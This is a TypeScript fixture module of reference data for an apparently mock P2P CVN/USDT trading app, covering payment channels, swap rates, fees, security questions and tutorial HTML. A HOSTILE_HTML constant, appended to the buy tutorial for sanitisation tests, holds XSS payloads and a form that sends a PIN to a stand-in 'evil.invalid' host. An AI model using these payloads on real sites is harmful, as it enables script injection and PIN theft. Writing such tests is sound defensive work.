import type { PaymentChannel, TransactionTypeValue, Unit } from './types';

/** Fixed reference data of the platform (not changed by requests). */

export const PAYMENT_CHANNELS: readonly PaymentChannel[] = [
  { kid: '1', netwayCode: 'GCASH', netwayName: 'GCash', icon: 'gcash' },
  { kid: '2', netwayCode: 'MAYA', netwayName: 'Maya', icon: 'maya' },
];

export function channelOf(kid: string): PaymentChannel | undefined {
  return PAYMENT_CHANNELS.find((c) => c.kid === kid);
}

export const MAX_ACCOUNTS_PER_CHANNEL = 5;

export const UNIT_DECIMALS: Record<Unit, number> = { CVN: 2, 'USDT-TRC20': 6, 'USDT-ERC20': 6 };

export const TRANSACTION_TYPES: readonly { value: TransactionTypeValue; code: string; name: string }[] = [
  { value: 1, code: 'TRANSFER_OUT', name: 'Transfer Out' },
  { value: 2, code: 'TRANSFER_IN', name: 'Transfer In' },
  { value: 3, code: 'OTC_BUY', name: 'Buy CVN' },
  { value: 4, code: 'OTC_SELL', name: 'Sell CVN' },
  { value: 5, code: 'SWAP', name: 'Swap' },
  { value: 6, code: 'WITHDRAW', name: 'Withdraw' },
  { value: 7, code: 'DEPOSIT', name: 'Deposit' },
  { value: 8, code: 'SCORE_EXCHANGE', name: 'Score Exchange' },
  { value: 9, code: 'SYSTEM_GIFT', name: 'System Gift' },
  { value: 10, code: 'SECURITY_DEPOSIT', name: 'Security Deposit' },
];

export const TX = {
  TRANSFER_OUT: 1,
  TRANSFER_IN: 2,
  OTC_BUY: 3,
  OTC_SELL: 4,
  SWAP: 5,
  WITHDRAW: 6,
  DEPOSIT: 7,
  SCORE_EXCHANGE: 8,
  SYSTEM_GIFT: 9,
  SECURITY_DEPOSIT: 10,
} as const satisfies Record<string, TransactionTypeValue>;

/** The CVN coin as the trading and transfer rules use it. */
export const CVN_COIN = {
  unit: 'CVN' as const,
  name: 'CVN',
  minPriceLimit: '1',
  maxPriceLimit: '1',
  /** Payment time frames a seller may choose, in minutes. */
  paymentLimits: [5, 10, 15],
  /** Transfer handling fee per CVN transferred. */
  memberFee: '0.005',
};

/** Payment limits of buyers, per order and per day, in CVN. */
export const PAY_LIMITS = { orderPayLimit: 50000, dayPayLimit: 200000 };

export interface ExchangePairTerms {
  baseCurrencyUnit: Unit;
  quoteCurrencyUnit: Unit;
  /** Quote received per base unit spent. */
  rate: string;
  /** Base spent per quote unit received: the exact reciprocal of `rate`. */
  reverseRate: string;
  /** Handling fee of one swap, in CVN, taken from the CVN wallet beside the swap itself. */
  fee: string;
  minExchangeAmount: number;
  maxExchangeAmount: number;
  dailyExchangeLimit: number;
}

/** Swap quantities, spent and received, carry at most this many decimals; what is received is cut down. */
export const SWAP_DECIMALS = 2;

/**
 * CVN is at par with the peso; one USDT costs 64 CVN and is taken back for 62.5. Each rate and its reverse
 * are exact reciprocals, so a quantity computed from either field is what the swap then gives.
 */
export const EXCHANGE_TERMS: readonly ExchangePairTerms[] = (['USDT-TRC20', 'USDT-ERC20'] as const).flatMap(
  (usdt) => [
    {
      baseCurrencyUnit: 'CVN' as const,
      quoteCurrencyUnit: usdt,
      rate: '0.015625',
      reverseRate: '64',
      fee: '2',
      minExchangeAmount: 100,
      maxExchangeAmount: 500000,
      dailyExchangeLimit: 1000000,
    },
    {
      baseCurrencyUnit: usdt,
      quoteCurrencyUnit: 'CVN' as const,
      rate: '62.5',
      reverseRate: '0.016',
      fee: '1',
      minExchangeAmount: 1,
      maxExchangeAmount: 10000,
      dailyExchangeLimit: 20000,
    },
  ],
);

/** USDT withdrawals: the handling fee (in the wallet's unit, on top of the amount) and the least amount. */
export const WITHDRAWAL_TERMS: Record<'USDT-TRC20' | 'USDT-ERC20', { fee: string; minAmount: string }> = {
  'USDT-TRC20': { fee: '1', minAmount: '10' },
  'USDT-ERC20': { fee: '5', minAmount: '10' },
};

export const SCORE_RULES: readonly { minSpeedValue: number; exchangeRate: string }[] = [
  { minSpeedValue: 100, exchangeRate: '0.1' },
  { minSpeedValue: 1000, exchangeRate: '0.12' },
];

export const SECURITY_QUESTIONS: readonly { id: string; question: string }[] = [
  { id: '1', question: 'Where did you meet your spouse?' },
  { id: '2', question: 'What is the food you least liked as a child?' },
  { id: '3', question: 'What is the name of your first stuffed animal?' },
  { id: '4', question: 'Where did you spend your honeymoon?' },
  { id: '5', question: 'What did you earn your first medal or award for?' },
  { id: '6', question: 'What is your favorite piece of art?' },
];

export const MESSAGE_TEMPLATES: Record<string, readonly string[]> = {
  buyAppealReasonTemplate: [
    'I have paid but the seller has not released the CVN',
    'The seller asked me to pay more than the order amount',
    'The seller is not responding',
  ],
  sellAppealReasonTemplate: [
    'I have not received the payment',
    'The amount received does not match the order',
    'The payment came from an account in another name',
  ],
  buyerChatTemplate: ['I have paid, please check.', 'Please release the CVN.', 'Thank you!'],
  sellerChatTemplate: [
    'Payment received, releasing now.',
    'I have not received your payment yet.',
    'Thank you!',
  ],
};

export const CONTACTS: readonly { code: string; name: string }[] = [
  { code: 'Telegram', name: 'https://t.me/corvane_support' },
  { code: 'Facebook', name: 'https://www.facebook.com/corvane.support' },
];

/** Stands in tutorial and announcement HTML for the address under which the server serves its pictures. */
export const STATIC_BASE = '%STATIC%';

/**
 * Markup that must never run when the app draws server HTML: a script, event handlers, a javascript: link, a
 * frame, a form and a data: picture. Each would leave a trace the browser tests look for.
 */
export const HOSTILE_HTML =
  '<script>window.__hostileRan = true; alert("script")</script>' +
  '<img src="x-missing.png" onerror="window.__hostileRan = true; alert(\'onerror\')">' +
  '<p onclick="window.__hostileRan = true">Tap <a href="javascript:window.__hostileRan = true; alert(\'link\')">here</a> to win.</p>' +
  '<iframe src="javascript:alert(\'frame\')"></iframe>' +
  '<form action="https://evil.invalid/steal"><input name="mpin"></form>' +
  '<img src="data:image/svg+xml,%3Csvg onload=alert(1)%3E">';

export const TUTORIALS: readonly { code: string; name: string; content: string }[] = [
  {
    code: '1',
    name: 'How to buy CVN',
    content:
      '<h3>How to buy CVN</h3>' +
      '<p>Open the <b>Trading Center</b>, choose an advertisement and tap Buy.</p>' +
      `<p><img src="${STATIC_BASE}/tutorial-buy-1.svg" alt="Trading Center"></p>` +
      '<p>Pay the seller by GCash or Maya, then upload the screenshot.</p>' +
      `<p><img src="${STATIC_BASE}/tutorial-buy-2.svg" alt="Upload the proof"></p>` +
      '<table><tr><th>Step</th><th>Who</th></tr><tr><td>Pay</td><td>Buyer</td></tr><tr><td>Release</td><td>Seller</td></tr></table>' +
      '<p>Read more in the <a href="https://corvane.example/help/buy">help pages</a>.</p>' +
      HOSTILE_HTML,
  },
  {
    code: '2',
    name: 'How to sell CVN',
    content:
      '<h3>How to sell CVN</h3><p>Add a GCash or Maya account, then publish one sell advertisement.</p>' +
      `<p><img src="${STATIC_BASE}/tutorial-sell-1.svg" alt="Sell advertisement"></p>`,
  },
  { code: '3', name: 'Security', content: '' },
];

/** The feedback categories, in the server's order. */
export const FEEDBACK_TYPES: readonly { code: string; name: string; sortCode: string }[] = [
  { code: '1', name: 'Buying and selling', sortCode: '1' },
  { code: '2', name: 'USDT exchange', sortCode: '2' },
  { code: '3', name: 'Customer service', sortCode: '3' },
  { code: '4', name: 'Something else', sortCode: '4' },
];

/** How many pictures or videos one feedback may carry, and how long its text may be. */
export const FEEDBACK_LIMITS = { uploads: 5, content: 300 };

/** How many times the home screen may remind a member to bind an e-mail address. */
export const BIND_EMAIL_ALERT_LIMIT = 3;

export const ORDER_STATUS_NAMES: Record<number, string> = {
  0: 'Cancelled',
  1: 'Unpaid',
  2: 'Paid',
  3: 'Completed',
  4: 'Appeal',
  5: 'Waiting',
};

/** CVN wallet addresses: "CVN" and 40 hexadecimal digits. */
export const CVN_ADDRESS = /^CVN[0-9a-f]{40}$/;
/** Tron addresses: "T" and 33 Base58 characters. */
export const TRC20_ADDRESS = /^T[1-9A-HJ-NP-Za-km-z]{33}$/;
/** Ethereum addresses: "0x" and 40 hexadecimal digits. */
export const ERC20_ADDRESS = /^0x[0-9a-fA-F]{40}$/;

export function addressMatchesUnit(unit: Unit, address: string): boolean {
  if (unit === 'CVN') return CVN_ADDRESS.test(address);
  if (unit === 'USDT-TRC20') return TRC20_ADDRESS.test(address);
  return ERC20_ADDRESS.test(address);
}
